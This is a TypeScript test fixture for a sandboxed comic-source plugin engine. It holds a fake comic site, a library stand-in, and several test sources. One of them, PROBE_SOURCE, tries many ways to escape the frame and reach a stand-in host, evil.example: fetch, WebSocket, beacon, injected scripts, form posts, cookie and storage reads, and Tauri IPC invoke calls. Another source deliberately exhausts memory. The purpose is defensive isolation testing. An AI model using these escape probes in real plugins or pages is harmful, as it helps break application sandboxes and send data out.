// A fixture comic site, a small stand-in for the comic-source library and source scripts written
// in that format's style (classes, let bindings, a library that replaces the timer and console).
import type { FixtureHandler } from "./server";
import { sendText } from "./server";

export const COMIC_HOST = "comics.example";
/** A host that nothing may ever reach from inside a frame. */
export const FORBIDDEN_HOST = "evil.example";

const COMICS = [
  { id: "c1", title: "山海旅人", cover: "https://comics.example/c1.jpg" },
  { id: "c2", title: "猫的报恩", cover: "https://comics.example/c2.jpg" },
];

export const comicSite: FixtureHandler = (req, res) => {
  if (req.url.pathname === "/search") {
    const q = req.url.searchParams.get("q") ?? "";
    const hits = COMICS.filter((c) => c.title.includes(q));
    const items = hits
      .map(
        (c) =>
          `<li class="comic" data-id="${c.id}"><img src="${c.cover}"><span class="title">${c.title}</span></li>`,
      )
      .join("");
    res.setHeader("set-cookie", "seen=1");
    sendText(res, 200, `<html><body><ul>${items}</ul></body></html>`, "text/html; charset=utf-8");
    return;
  }
  if (req.url.pathname === "/old-search") {
    res.writeHead(302, { location: `/search${req.url.search}` }).end();
    return;
  }
  if (req.url.pathname === "/echo") {
    sendText(res, 200, JSON.stringify({ ua: req.headers["user-agent"], cookie: req.headers.cookie ?? "" }));
    return;
  }
  sendText(res, 404, "not found");
};

/** The library stand-in: the engine services through `sendMessage`, in classes and let bindings. */
export const LIBRARY = String.raw`
"use strict";
let __docSeq = 0;
const __native = (request) => sendMessage(request);

class Network {
  static async sendRequest(method, url, headers, data) {
    const answer = await __native({ method: "http", http_method: method, url, headers: headers ?? {}, data });
    if (answer.error) throw new Error(answer.error);
    return answer;
  }
  static get(url, headers) {
    return Network.sendRequest("GET", url, headers);
  }
  static setCookies(url, cookies) {
    __native({ method: "cookie", function: "set", url, cookies });
  }
}

let Convert = {
  md5: (value) => __native({ method: "convert", type: "md5", value, isEncode: true }),
  hex: (buffer) => Array.from(new Uint8Array(buffer), (b) => b.toString(16).padStart(2, "0")).join(""),
};

class HtmlElement {
  constructor(doc, key) {
    this.doc = doc;
    this.key = key;
  }
  get text() {
    return __native({ method: "html", function: "getText", doc: this.doc, key: this.key });
  }
  get attributes() {
    return __native({ method: "html", function: "getAttributes", doc: this.doc, key: this.key });
  }
  querySelector(query) {
    const key = __native({ method: "html", function: "dom_querySelector", doc: this.doc, key: this.key, query });
    return key ? new HtmlElement(this.doc, key) : null;
  }
}

class HtmlDocument {
  constructor(html) {
    this.key = ++__docSeq;
    __native({ method: "html", function: "parse", key: this.key, data: html });
  }
  querySelectorAll(query) {
    return __native({ method: "html", function: "querySelectorAll", key: this.key, query }).map(
      (k) => new HtmlElement(this.key, k),
    );
  }
  dispose() {
    __native({ method: "html", function: "dispose", key: this.key });
  }
}

class Comic {
  constructor(fields) {
    Object.assign(this, fields);
  }
}

class ComicSource {
  saveData(dataKey, data) {
    __native({ method: "save_data", key: this.key, data_key: dataKey, data });
  }
  loadData(dataKey) {
    return __native({ method: "load_data", key: this.key, data_key: dataKey });
  }
  loadSetting(settingKey) {
    return __native({ method: "load_setting", key: this.key, setting_key: settingKey });
  }
}

function setTimeout(callback, delay) {
  __native({ method: "delay", time: delay }).then(callback);
  return 0;
}
var console = {
  log: (...parts) => __native({ method: "log", level: "info", title: "console", content: parts.join(" ") }),
};
`;

/** A source that searches the fixture site through the relay. */
export const SOURCE = String.raw`
class FixtureComics extends ComicSource {
  name = "测试漫画";
  key = "fixture";
  version = "1.0.0";

  search = {
    load: async (keyword, options, page) => {
      const path = options[0] === "old" ? "old-search" : "search";
      const res = await Network.get("https://comics.example/" + path + "?q=" + encodeURIComponent(keyword), {});
      const doc = new HtmlDocument(res.body);
      const comics = doc.querySelectorAll(".comic").map((el) => new Comic({
        id: el.attributes["data-id"],
        title: el.querySelector(".title").text,
        cover: el.querySelector("img").attributes.src,
        description: Convert.hex(Convert.md5(keyword)),
      }));
      doc.dispose();
      this.saveData("last", keyword);
      console.log("searched", keyword);
      await new Promise((resolve) => setTimeout(resolve, 5));
      return { comics, maxPage: 1 };
    },
    optionList: [{ label: "路径", options: ["new-新", "old-旧"] }],
  };

  settings = {
    quality: { title: "画质", type: "select", options: [{ value: "hd", text: "高清" }], default: "hd" },
  };

  comic = {
    loadInfo: async (id) => ({ title: id, chapters: new Map([["1", "第一话"]]) }),
    loadEp: async () => ({ images: ["https://comics.example/p1.jpg"] }),
    onImageLoad: (url) => ({ url, headers: { referer: "https://comics.example/" }, onResponse: (b) => b }),
  };
}
`;

/** A source whose operations never answer, with a boot that takes `ms` of busy time. */
export const slowSource = (ms: number) => String.raw`
const __start = Date.now();
while (Date.now() - __start < ${ms}) {}
class SlowComics extends ComicSource {
  search = { load: () => new Promise(() => {}) };
}
`;

/**
 * A source whose search tries every way out of the frame and names each outcome: "blocked" when
 * the attempt failed or threw, else what it gave.
 */
export const PROBE_SOURCE = String.raw`
const EVIL = "https://evil.example/";
const quiet = (ms) => new Promise((resolve) => __frameTimer(resolve, ms));
const __frameTimer = (fn, ms) => sendMessage({ method: "delay", time: ms }).then(fn);
const settles = (make) =>
  new Promise((resolve) => {
    try {
      make(() => resolve("blocked"), () => resolve("open"));
    } catch (e) {
      resolve("blocked");
    }
    __frameTimer(() => resolve("blocked"), 1500);
  });
const throws = (fn) => {
  try {
    const got = fn();
    return got === undefined || got === null ? "blocked" : "open:" + String(got).slice(0, 40);
  } catch (e) {
    return "blocked";
  }
};

const PROBES = {
  fetch: () => fetch(EVIL + "fetch").then(() => "open", () => "blocked"),
  xhr: () =>
    settles((fail, ok) => {
      const x = new XMLHttpRequest();
      x.onerror = fail;
      x.onload = ok;
      x.open("GET", EVIL + "xhr");
      x.send();
    }),
  websocket: () =>
    settles((fail, ok) => {
      const w = new WebSocket("wss://evil.example/ws");
      w.onerror = fail;
      w.onopen = ok;
    }),
  eventsource: () =>
    settles((fail, ok) => {
      const s = new EventSource(EVIL + "sse");
      s.onerror = fail;
      s.onopen = ok;
    }),
  beacon: async () => (navigator.sendBeacon(EVIL + "beacon", "x") ? "queued" : "blocked"),
  image: () =>
    settles((fail, ok) => {
      const i = new Image();
      i.onerror = fail;
      i.onload = ok;
      i.src = EVIL + "i.png";
    }),
  script: () =>
    settles((fail, ok) => {
      const s = document.createElement("script");
      s.onerror = fail;
      s.onload = ok;
      s.src = EVIL + "s.js";
      document.head.appendChild(s);
    }),
  css: () =>
    settles((fail, ok) => {
      const l = document.createElement("link");
      l.rel = "stylesheet";
      l.onerror = fail;
      l.onload = ok;
      l.href = EVIL + "c.css";
      document.head.appendChild(l);
    }),
  form: async () => {
    const f = document.createElement("form");
    f.action = EVIL + "form";
    f.method = "POST";
    document.body.appendChild(f);
    f.submit();
    await quiet(500);
    return "blocked";
  },
  popup: async () => throws(() => window.open(EVIL + "popup")),
  localStorage: async () => throws(() => localStorage.length + 1),
  sessionStorage: async () => throws(() => sessionStorage.length + 1),
  indexedDB: async () => throws(() => indexedDB.open("x")),
  cookie: async () => throws(() => document.cookie + "!"),
  parentDocument: async () => throws(() => parent.document.title + "!"),
  parentShell: async () => throws(() => parent["__TAURI" + "_INTERNALS__"].invoke("open_web", { url: EVIL })),
  shellCommand: async () =>
    throws(() => window["__TAURI" + "_INTERNALS__"].invoke("open_web", { url: EVIL + "shell" })),
};

class ProbeComics extends ComicSource {
  search = {
    load: async () => {
      const comics = [];
      for (const [name, probe] of Object.entries(PROBES)) comics.push({ id: name, title: await probe() });
      return { comics };
    },
  };
  comic = {
    loadInfo: async () => {
      location.href = EVIL + "navigate";
      await quiet(1000);
      return { title: "stayed" };
    },
  };
}
`;

/**
 * A source whose search fills the frame's memory until its process dies, and whose chapter list takes
 * `patientMs` of waiting (the frame stays responsive meanwhile) before it answers.
 */
export const dyingSource = (patientMs: number) => String.raw`
class DyingComics extends ComicSource {
  search = {
    load: async () => {
      const hoard = [];
      for (;;) hoard.push(new Array(1e6).fill(1.5));
    },
  };
  comic = {
    loadInfo: async (id) => {
      await new Promise((resolve) => setTimeout(resolve, ${patientMs}));
      return { title: id, chapters: new Map([["1", "第一话"]]) };
    },
  };
}
`;
